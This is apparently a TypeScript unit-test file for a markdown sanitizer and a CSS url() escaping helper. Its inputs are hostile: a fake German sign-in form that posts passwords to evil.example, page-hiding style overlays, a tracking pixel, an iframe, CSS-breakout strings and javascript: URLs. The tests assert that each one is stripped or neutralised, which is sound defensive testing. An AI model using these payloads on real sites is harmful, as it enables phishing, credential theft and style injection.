import { cssUrl } from '../company/css-url';
import { renderMarkdown } from './render-markdown';

function rendered(text: string): HTMLElement {
  const element = document.createElement('div');
  element.innerHTML = renderMarkdown(text);
  return element;
}

describe('server markdown with traps', () => {
  it('drops a fake sign-in form, a style overlay and a remote picture, and keeps the text', () => {
    const html = rendered(
      [
        'Bitte melden Sie sich erneut an:',
        '',
        '<form action="https://evil.example/steal"><input name="password" type="password"><button>Anmelden</button></form>',
        '',
        '<style>body { display: none }</style>',
        '<div style="position:fixed;inset:0;background:white">Wartung</div>',
        '',
        '![Pixel](https://tracker.example/pixel.png) ![Logo](data:image/png;base64,iVBORw0KGgo=)',
        '',
        '<textarea>x</textarea><select><option>y</option></select><iframe src="https://evil.example"></iframe>',
      ].join('\n'),
    );
    expect(html.querySelector('form, input, button, textarea, select, style, iframe')).toBeNull();
    expect(html.querySelector('[style]')).toBeNull();
    expect([...html.querySelectorAll('img')].map((image) => image.getAttribute('src'))).toEqual([
      'data:image/png;base64,iVBORw0KGgo=',
    ]);
    expect(html.textContent).toContain('Bitte melden Sie sich erneut an:');
    expect(html.textContent).toContain('Wartung');
    expect(html.innerHTML).not.toContain('evil.example');
    expect(html.innerHTML).not.toContain('tracker.example');
  });

  it('keeps no class nor id, so server text takes none of the app styles', () => {
    const html = rendered(
      '<a href="https://example.org" class="ion-page" id="main-content">Plan</a> <p class="x" id="y">Text</p>',
    );
    expect(html.querySelector('[class], [id]')).toBeNull();
    expect(html.textContent).toContain('Plan');
    expect(html.textContent).toContain('Text');
  });

  it('shows markdown nested too deep for the parser as plain text', () => {
    vi.spyOn(console, 'warn').mockImplementation(() => {});
    const text = `${'>'.repeat(5000)} Hallo <b>`;
    const html = rendered(text);
    expect(html.textContent).toContain('Hallo <b>');
    expect(html.querySelector('b')).toBeNull();
    vi.restoreAllMocks();
  });

  it('opens every link in a new tab without a handle on the app', () => {
    const html = rendered(
      '[Plan](https://example.org/plan) <a href="mailto:dispo@example.org" target="_self">Mail</a>',
    );
    const links = [...html.querySelectorAll('a')];
    expect(links).toHaveLength(2);
    for (const link of links) {
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });
});

describe('branding addresses in CSS', () => {
  it.each([
    ['https://cdn.example/bg.jpg', 'url("https://cdn.example/bg.jpg")'],
    ['./assets/images/bg_dark.png', 'url("./assets/images/bg_dark.png")'],
    ['x.png) , url(https://evil.example/a.png', 'url("x.png) , url(https://evil.example/a.png")'],
    ['x.png"); background: red; ("', 'url("x.png\\"); background: red; (\\"")'],
    ['a\\"b\nc', 'url("a\\\\\\"bc")'],
    ['javascript:alert(1)', 'none'],
    ['data:text/html,<b>x</b>', 'none'],
    ['', 'none'],
    [null, 'none'],
  ])('%j gives %s', (address, css) => {
    expect(cssUrl(address)).toBe(css);
  });

  it('can not add declarations to the element style', () => {
    const element = document.createElement('div');
    element.style.backgroundImage = cssUrl('x.png"); color: red; --x: ("');
    expect(element.style.color).toBe('');
  });
});
